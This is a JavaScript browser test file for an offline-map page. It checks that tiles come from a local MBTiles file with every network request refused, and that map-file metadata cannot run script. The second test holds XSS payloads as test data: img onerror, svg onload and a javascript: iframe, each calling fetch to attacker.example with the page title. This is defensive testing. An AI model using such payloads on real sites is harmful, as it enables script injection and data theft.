// A page with an offline map, opened with every network request refused: the
// map shows the MBTiles file's own tiles, read here from the screen's pixels.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { browserDir, cli, fixturesDir, makePage, makeStartFolder, tempFolder } from '../lib/harness.mjs';
import { canvasPixels, launchKeylessBrowser, openKeylessPage } from '../lib/keyless.mjs';

const RUNS = path.join(fixturesDir, 'runs.gpx');

let context;
let start;
let out;
let map;
let colours; // "z/x/y": [r, g, b] of every tile in the map file
before(async () => {
  start = makeStartFolder();
  out = tempFolder('plotwise-basemap-pages-');
  // Zooms 0 to 4 of the world and 5 to 12 around runs.gpx, one colour a tile.
  map = path.join(out, 'test.mbtiles');
  colours = JSON.parse(execFileSync('python3', [path.join(browserDir, 'make-mbtiles.py'), map, '47.0', '8.03', '12', '2'],
    { encoding: 'utf8' }));
  context = await launchKeylessBrowser(tempFolder);
  // No network at all: every request that would leave the page is refused.
  await context.unrouteAll();
  context.unexpectedRequests = [];
  await context.route(/^(https?|wss?|ftp):/, (route) => {
    context.unexpectedRequests.push(route.request().url());
    return route.abort();
  });
});
after(async () => {
  await context?.close();
});

// Waits until the tiles of one zoom alone are shown, loaded and faded in.
async function tilesShown(page) {
  await page.waitForFunction(() => {
    const levels = Array.from(document.querySelectorAll('.leaflet-tile-container')).filter((level) => level.children.length);
    const tiles = Array.from(document.querySelectorAll('.leaflet-tile-container img'));
    return levels.length === 1 && tiles.length > 0 && !document.querySelector('.leaflet-zoom-anim') &&
      tiles.every((img) => img.complete && img.classList.contains('leaflet-tile-loaded') && getComputedStyle(img).opacity === '1');
  });
}

// Places on the map away from the controls, the markers and the track, each
// with the tile of the map file that should be under it and the pixel that is.
async function mapPixels(page) {
  const screenshot = (await page.screenshot()).toString('base64');
  const places = await page.evaluate(async ({ screenshot }) => {
    const map = window.watched.map;
    const settings = window.watched.settings().basemap;
    const image = new Image();
    image.src = `data:image/png;base64,${screenshot}`;
    await image.decode();
    const canvas = document.createElement('canvas');
    canvas.width = image.width;
    canvas.height = image.height;
    const drawing = canvas.getContext('2d', { willReadFrequently: true });
    drawing.drawImage(image, 0, 0);
    const box = map.getContainer().getBoundingClientRect();
    const zoom = Math.min(Math.max(Math.round(map.getZoom()), settings.minZoom), settings.maxZoom);
    const rects = (selector) => Array.from(document.querySelectorAll(selector), (e) => e.getBoundingClientRect());
    const tiles = rects('.leaflet-tile-container img');
    const above = rects('.leaflet-control, .leaflet-marker-icon, .leaflet-marker-pane > *');
    const inside = (r, x, y, pad) => x >= r.left - pad && x <= r.right + pad && y >= r.top - pad && y <= r.bottom + pad;
    const found = [];
    for (let x = 20; x < box.width; x += 37) {
      for (let y = 20; y < box.height; y += 41) {
        // Where a tile is and no control or marker is over it; the track's
        // canvas is checked below.
        const px = box.left + x;
        const py = box.top + y;
        if (!tiles.some((r) => inside(r, px, py, -2)) || above.some((r) => inside(r, px, py, 4))) continue;
        const at = map.project(map.containerPointToLatLng([x, y]), zoom).divideBy(256);
        const inTile = [at.x - Math.floor(at.x), at.y - Math.floor(at.y)];
        // Tile edges blend two tiles when the map is scaled.
        if (inTile.some((f) => f < 0.05 || f > 0.95)) continue;
        const pixel = Array.from(drawing.getImageData(box.left + x, box.top + y, 1, 1).data.slice(0, 3));
        found.push({ x, y, tile: `${zoom}/${Math.floor(at.x)}/${Math.floor(at.y)}`, pixel });
      }
    }
    return found;
  }, { screenshot });
  // The track's canvas is over the tiles, clear where nothing is drawn.
  const track = await canvasPixels(page, places.map((p) => [p.x, p.y]));
  return places.filter((p, i) => track[i][3] === 0);
}

function assertTilesOfTheFile(places) {
  assert.ok(places.length >= 20, `only ${places.length} places to read`);
  for (const { tile, pixel } of places) {
    assert.ok(colours[tile], `tile ${tile} is not in the map file`);
    assert.ok(pixel.every((value, k) => Math.abs(value - colours[tile][k]) <= 2),
      `tile ${tile}: ${pixel} on screen, ${colours[tile]} in the file`);
  }
}

describe('keyless page: offline map', () => {
  test('shows the map file\'s tiles at every zoom it carries, with no network, and keeps the online layers', async () => {
    const page = makePage(RUNS, { start, out, basemap: map });
    const run = await openKeylessPage(context, page);
    await tilesShown(run.page);

    const zoomedIn = await mapPixels(run.page);
    await run.page.evaluate(() => window.watched.map.setZoom(3, { animate: false }));
    await tilesShown(run.page);
    const zoomedOut = await mapPixels(run.page);
    const layers = await run.page.$$eval('.leaflet-control-layers-base label', (labels) => labels.map((l) => l.textContent.trim()));
    const attribution = await run.page.$eval('.leaflet-control-attribution', (div) => ({
      text: div.textContent.trim(), elements: Array.from(div.querySelectorAll('*'), (e) => e.localName),
    }));

    assert.ok(zoomedIn.every((p) => p.tile.startsWith('12/')), 'the deepest zoom the page carries is shown first');
    assertTilesOfTheFile(zoomedIn);
    assert.ok(zoomedOut.every((p) => p.tile.startsWith('3/')));
    assertTilesOfTheFile(zoomedOut);
    assert.deepEqual(layers, ['Test Topo', 'OpenStreetMap', 'OpenTopoMap', 'World Imagery']);
    assert.equal(attribution.text, 'Leaflet | \u00a9 Test Maps contributors');
    assert.ok(!attribution.elements.includes('img'), 'the file\'s markup is shown as text');
    assert.equal(await run.page.evaluate(() => window.hacked), undefined);
    assert.deepEqual(context.unexpectedRequests, []);
    assert.deepEqual(run.errors, []);
  });

  test('no text of a map file runs script, in the page of a track or of a collection', async () => {
    // Markup in the metadata's HTML shows as text; these are its references
    // to markup, which a layer control or attribution written as HTML would run.
    const run = 'window.scriptRuns = (window.scriptRuns || 0) + 1; fetch(\'https://attacker.example/\' + document.title)';
    const names = [
      `&lt;img src=x onerror="${run}"&gt;Hostile`,
      `&lt;svg onload="${run}"&gt;&lt;/svg&gt;&lt;iframe src="javascript:${run}"&gt;&lt;/iframe&gt;`,
      '__proto__',
    ];
    const attribution = `&lt;img src=x onerror="${run}"&gt; &amp;lt;b&amp;gt;`;
    for (const [i, name] of names.entries()) {
      const hostile = path.join(out, `hostile-${i}.mbtiles`);
      execFileSync('python3', [path.join(browserDir, 'make-mbtiles.py'), hostile, '47.0', '8.03', '8', '1', name, attribution]);
      const collection = path.join(out, `hostile-${i}.htm`);
      execFileSync(cli, ['--basemap', hostile, '--one-page', collection, RUNS], { stdio: 'pipe' });
      for (const pagePath of [makePage(RUNS, { start, out, basemap: hostile }), collection]) {
        const opened = await openKeylessPage(context, pagePath);
        await tilesShown(opened.page);
        const shown = await opened.page.evaluate(() => ({
          layers: Array.from(document.querySelectorAll('.leaflet-control-layers-base label'), (l) => l.textContent.trim()),
          attribution: document.querySelector('.leaflet-control-attribution').textContent,
          runs: window.scriptRuns ?? 0,
        }));
        const text = name.replace(/&lt;/g, '<').replace(/&gt;/g, '>');

        assert.equal(shown.runs, 0, pagePath);
        assert.equal(shown.layers[0], text, pagePath);
        assert.equal(shown.layers.length, 4, pagePath);
        assert.ok(shown.attribution.endsWith(`<img src=x onerror="${run}"> &lt;b&gt;`), shown.attribution);
        assert.deepEqual(context.unexpectedRequests, [], pagePath);
        assert.deepEqual(opened.errors, [], pagePath);
        await opened.page.close();
      }
    }
  });
});
